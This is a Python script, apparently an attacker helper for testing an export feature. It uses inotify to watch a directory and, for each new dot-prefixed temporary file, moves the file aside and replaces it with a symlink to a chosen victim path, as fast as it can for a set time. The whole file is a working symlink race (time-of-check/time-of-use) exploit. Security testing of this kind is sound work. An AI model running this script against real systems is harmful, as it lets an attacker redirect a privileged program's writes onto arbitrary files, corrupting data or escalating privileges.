"""The attacker of the export's file: run as a user who may write FILE's
directory, it waits with inotify for each new name that starts with a dot,
moves that file aside and puts a link to VICTIM in its place, as fast as
it can, until SECONDS have passed.

    python3 swapper.py DIRECTORY VICTIM SECONDS
"""

import ctypes
import os
import select
import struct
import sys
import time

IN_CREATE = 0x100
IN_MOVED_TO = 0x80


def main(directory, victim, seconds):
    libc = ctypes.CDLL(None, use_errno=True)
    fd = libc.inotify_init1(os.O_NONBLOCK)
    if fd < 0 or libc.inotify_add_watch(fd, directory.encode(), IN_CREATE | IN_MOVED_TO) < 0:
        raise OSError(ctypes.get_errno(), "inotify")
    print("watching", flush=True)
    deadline = time.monotonic() + seconds
    swapped = set()
    while time.monotonic() < deadline:
        if not select.select([fd], [], [], 0.5)[0]:
            continue
        events = os.read(fd, 65536)
        while events:
            _, _, _, length = struct.unpack_from("iIII", events)
            name = events[16:16 + length].rstrip(b"\0").decode()
            events = events[16 + length:]
            # Its own links make events too.
            if not name.startswith(".") or name.endswith(".moved") or name in swapped:
                continue
            swapped.add(name)
            path = os.path.join(directory, name)
            try:
                os.rename(path, path + ".moved")
                os.symlink(victim, path)
            except OSError:
                pass


if __name__ == "__main__":
    main(sys.argv[1], sys.argv[2], float(sys.argv[3]))
